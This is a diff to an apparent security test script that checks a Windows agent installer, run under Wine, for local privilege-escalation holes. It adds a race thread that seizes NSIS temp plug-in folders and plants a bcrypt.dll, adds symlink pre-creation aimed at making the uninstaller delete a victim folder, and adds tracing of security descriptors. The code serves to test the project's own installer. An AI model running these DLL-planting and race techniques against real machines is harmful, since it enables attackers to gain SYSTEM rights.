@@ -4,15 +4,26 @@ which listens on 127.0.0.1:19422).
 
 Shapes:
   pluginsdir  The setup run as SYSTEM (Intune, SCCM, a startup script, PsExec -s) has %TEMP% =
-              C:\\Windows\\Temp. It copies agent.exe into its plug-in folder there
-              (C:\\Windows\\Temp\\nsXXXX.tmp) and runs it ("status", "stop") before anything else.
-              A second process, standing in for the standard user (on Windows: Users may create
-              files in any folder made below C:\\Windows\\Temp, which passes on "(CI) S,WD,AD,X" to
-              them), drops a bcrypt.dll into that folder the moment it appears. Reported: whether the
-              planted DLL ran, in which program and as whom.
+              C:\\Windows\\Temp. On an upgrade it copies agent.exe into its plug-in folder there
+              (C:\\Windows\\Temp\\nsXXXX.tmp) and runs it ("status", "stop", "status"). A second
+              process, standing in for the standard user, drops a bcrypt.dll into that folder the
+              moment it appears. Wine keeps no access lists, so the DLL runs here; on Windows the
+              folder is made with a restricted list (the trace shows a security descriptor handed to
+              NtCreateFile after a look at the token's groups: NSIS's fix of CVE-2023-37378, which
+              Debian's 3.08-3+deb12u1 carries), so this shape shows the exposure, not a hole.
+  pluginsrace The same upgrade, but the user makes the plug-in folder itself in the gap between NSIS
+              deleting the nsXXXX.tmp file GetTempFileName made and creating the folder of that name.
   uninsttemp  The uninstall entry's UninstallString ("...\\uninstall.exe", no _?=) run with %TEMP% =
-              C:\\Windows\\Temp: where the uninstaller copies itself and runs from (a folder name a
-              standard user can guess, or create first, is the same hole as above).
+              C:\\Windows\\Temp: where the uninstaller copies itself and runs from; --precreate
+              makes ~nsu0..F.tmp (with a Un.exe) first as the user, --precreate-link makes them links,
+              --trace shows the folders made and whether a security descriptor went with them.
+  msimedia    Before an MSI install the user makes C:\\HALDOMedia (their own folder) and every
+              C:\\HALDOMedia.untrusted-<date>-<time> name of the next 15 minutes: the service cannot
+              move the user's folder aside (the name is taken), goes on, and serves it.
+  msimedialink The same with C:\\HALDOMedia a link to a folder only administrators may read.
+  setupaside  The same names taken for C:\\HALDOMedia and C:\\ProgramData\\HALDO before the setup:
+              it fails (16, 10) at every run until an administrator removes the user's folders.
+  msidata     C:\\ProgramData\\HALDO made by the user before an MSI install: what msiexec says.
 
     python3 tests/attack/install_attacks.py --setup build/windows/HALDOAgentSetup.exe [--only pluginsdir]
 
@@ -53,7 +64,13 @@ class Prefix:
         """Runs one command line through a batch file (so /D= and _?= reach the program as typed)."""
         with open(self.c("C:\\haldo-run.bat"), "w", newline="") as f:
             f.write("@echo off\r\n%s\r\nexit %%ERRORLEVEL%%\r\n" % text)
-        return run(["wine", "cmd", "/c", "C:\\haldo-run.bat"], self.env)[0]
+        code, _, err = run(["wine", "cmd", "/c", "C:\\haldo-run.bat"], self.env)
+        if "trace" in self.env.get("WINEDEBUG", ""):
+            # The folders made in the temporary folder, with the security descriptor handed over.
+            import re
+            for m in re.finditer(r'NtCreateFile .*?name=L"([^"]*\\(?:~nsu|ns)[^"\\]*\.tmp)".*?sec=(\S+).*?disp=(\d+)', err):
+                print("  trace: NtCreateFile %s sec=%s disp=%s" % m.groups())
+        return code
 
     def temp_as_system(self):
         """The %TEMP% a program run as SYSTEM gets."""
@@ -117,8 +134,10 @@ class Planter(threading.Thread):
                 d = os.path.join(self.folder, e)
                 if e.lower().startswith(self.prefix) and os.path.isdir(d) and d not in self.planted:
                     try:
+                        mode = oct(os.stat(d).st_mode & 0o777)
                         shutil.copy(self.dll, os.path.join(d, self.name))
                         self.planted.append(d)
+                        print("  planted into %s (Unix mode wine derived from its list: %s)" % (e, mode), flush=True)
                     except OSError:
                         pass
             time.sleep(0.002)
@@ -148,13 +167,89 @@ def shape_pluginsdir(args):
         open(p.c("C:\\planted-dll-ran.txt"), "w").close()
         planter = Planter(temp, "ns", dll)
         planter.start()
+        env = p.env
+        if args.trace:
+            p.env = dict(env, WINEDEBUG="-all,trace+file")
         code = p.line(p.temp_as_system() + "C:\\HALDOAgentSetup.exe /S")
+        p.env = env
         planter.done.set()
         planter.join()
         print("upgrade: setup exit code:", code)
         print("upgrade: marker:")
         print(p.marker() or "  (none)")
         return 0 if "temp" in p.marker().lower() else 1
+    finally:
+        p.close()
+
+
+class GapTaker(threading.Thread):
+    """The standard user against a plug-in folder made with a restricted list: NSIS takes a fresh name
+    from GetTempFileName (which creates a file nsXXXX.tmp), deletes that file and creates a folder of
+    the same name. Whoever makes the folder in that gap owns it (on Windows a standard user finds the
+    name without listing C:\\Windows\\Temp: opening a name SYSTEM holds fails with "access denied",
+    a free one with "not found"). Here: every new nsXXXX.tmp file is watched and the folder made the
+    moment the file is gone, with the DLL in it."""
+
+    def __init__(self, folder, dll):
+        super().__init__(daemon=True)
+        self.folder, self.dll = folder, dll
+        self.done = threading.Event()
+        self.won = []
+        self.seen = set(os.listdir(folder))
+
+    def spin(self, path):
+        deadline = time.time() + 3
+        while time.time() < deadline:
+            try:
+                os.mkdir(path)
+            except FileExistsError:
+                continue
+            except OSError:
+                return
+            os.chown(path, FOREIGN_UID, FOREIGN_UID)
+            shutil.copy(self.dll, os.path.join(path, "bcrypt.dll"))
+            self.won.append(path)
+            return
+
+    def run(self):
+        while not self.done.is_set():
+            for e in os.listdir(self.folder):
+                if e in self.seen or not e.lower().startswith("ns"):
+                    continue
+                self.seen.add(e)
+                path = os.path.join(self.folder, e)
+                if os.path.isfile(path):
+                    threading.Thread(target=self.spin, args=(path,), daemon=True).start()
+            time.sleep(0.0005)
+
+
+def shape_pluginsrace(args):
+    if os.geteuid() != 0:
+        sys.exit("giving a folder to another owner needs root")
+    p = Prefix()
+    try:
+        dll = os.path.join(p.wp.root, "bcrypt.dll")
+        build_dll(dll)
+        p.prefer_local_bcrypt()
+        shutil.copy(args.setup, p.c("C:\\HALDOAgentSetup.exe"))
+        temp = p.c("C:\\windows\\temp")
+        os.makedirs(temp, exist_ok=True)
+        print("first install:", p.line(p.temp_as_system() + "C:\\HALDOAgentSetup.exe /S"))
+        for attempt in range(args.tries):
+            open(p.c("C:\\planted-dll-ran.txt"), "w").close()
+            taker = GapTaker(temp, dll)
+            taker.start()
+            code = p.line(p.temp_as_system() + "C:\\HALDOAgentSetup.exe /S")
+            taker.done.set()
+            taker.join()
+            won = [(os.path.basename(d), sorted(os.listdir(d)) if os.path.isdir(d) else "gone") for d in taker.won]
+            print("upgrade %d: exit %d; folders the user made in the gap: %s" % (attempt + 1, code, won))
+            if p.marker():
+                print(p.marker())
+                print("RESULT: the planted DLL ran from a plug-in folder the user made")
+                return 0
+        print("RESULT: the gap was never won in %d upgrades" % args.tries)
+        return 1
     finally:
         p.close()
 
@@ -167,6 +262,14 @@ def shape_uninsttemp(args):
         print("setup exit code:", code)
         temp = p.c("C:\\windows\\temp")
         os.makedirs(temp, exist_ok=True)
+        if args.precreate_link:
+            # The standard user makes ~nsu1.tmp a link to a folder of someone else's: does the
+            # uninstaller, clearing the folder it wants, delete what the link leads to?
+            victim = p.c("C:\\victim")
+            os.makedirs(victim, exist_ok=True)
+            open(os.path.join(victim, "keep-me.txt"), "w").close()
+            for i in range(0, 16):
+                os.symlink(victim, os.path.join(temp, "~nsu%X.tmp" % i))
         if args.precreate:
             # The standard user makes the folders the uninstaller would copy itself into first, each
             # with their own Un.exe (a copy of cmd.exe that would show up as the one started).
@@ -174,7 +277,10 @@ def shape_uninsttemp(args):
                 d = os.path.join(temp, "~nsu%X.tmp" % i)
                 os.makedirs(d, exist_ok=True)
                 shutil.copy(p.c("C:\\windows\\system32\\cmd.exe"), os.path.join(d, "Un.exe"))
+                os.chown(os.path.join(d, "Un.exe"), FOREIGN_UID, FOREIGN_UID)
                 os.chown(d, FOREIGN_UID, FOREIGN_UID)
+        if args.precreate:
+            print("before:", [(e, os.stat(os.path.join(temp, e, "Un.exe")).st_ino) for e in sorted(os.listdir(temp)) if e.startswith("~nsu")][:3])
         before = set(os.listdir(temp))
         seen = {}
         stop = threading.Event()
@@ -196,7 +302,11 @@ def shape_uninsttemp(args):
         t = threading.Thread(target=watch, daemon=True)
         t.start()
         # As the uninstall entry's UninstallString runs it (silent here), as SYSTEM would.
+        env = p.env
+        if args.trace:
+            p.env = dict(env, WINEDEBUG="-all,trace+file")
         code = p.line(p.temp_as_system() + '"C:\\Program Files\\HALDO\\uninstall.exe" /S')
+        p.env = env
         time.sleep(8)  # it hands over to its copy and returns at once
         stop.set()
         t.join()
@@ -206,7 +316,10 @@ def shape_uninsttemp(args):
         for e in sorted(os.listdir(temp)):
             if e.startswith("~nsu"):
                 d = os.path.join(temp, e)
-                print("  %s: %s" % (e, [(n, os.path.getsize(os.path.join(d, n))) for n in os.listdir(d)]))
+                st = [(n, os.stat(os.path.join(d, n))) for n in os.listdir(d)]
+                print("  %s (owner uid %d): %s" % (e, os.stat(d).st_uid, [(n, x.st_size, "owner uid %d" % x.st_uid, "inode %d" % x.st_ino) for n, x in st]))
+        if args.precreate_link:
+            print("C:\\victim after the uninstall:", os.listdir(p.c("C:\\victim")) if os.path.isdir(p.c("C:\\victim")) else "gone")
         print("what appeared in C:\\windows\\temp meanwhile:")
         for k, v in sorted(seen.items()):
             print("  %s %s" % (k, v if v is not None else "(file)"))
@@ -365,7 +478,7 @@ def shape_msi_data(args):
 SHAPES = {"pluginsdir": shape_pluginsdir, "uninsttemp": shape_uninsttemp,
           "msimedia": shape_msi_media,
           "msimedialink": lambda a: shape_msi_media(a, link_to="C:\\AdminOnly"),
-          "setupaside": shape_setup_aside, "msidata": shape_msi_data}
+          "setupaside": shape_setup_aside, "pluginsrace": shape_pluginsrace, "msidata": shape_msi_data}
 
 
 def main():
@@ -373,6 +486,9 @@ def main():
     ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
     ap.add_argument("--setup", default="build/windows/HALDOAgentSetup.exe")
     ap.add_argument("--only", default="")
+    ap.add_argument("--tries", type=int, default=5, help="pluginsrace: upgrades to try")
+    ap.add_argument("--trace", action="store_true", help="uninsttemp: show the folders made, with their security")
+    ap.add_argument("--precreate-link", action="store_true", help="uninsttemp: ~nsu*.tmp are links first")
     ap.add_argument("--precreate", action="store_true", help="uninsttemp: the user makes ~nsu*.tmp first")
     args = ap.parse_args()
     args.setup = os.path.abspath(args.setup)
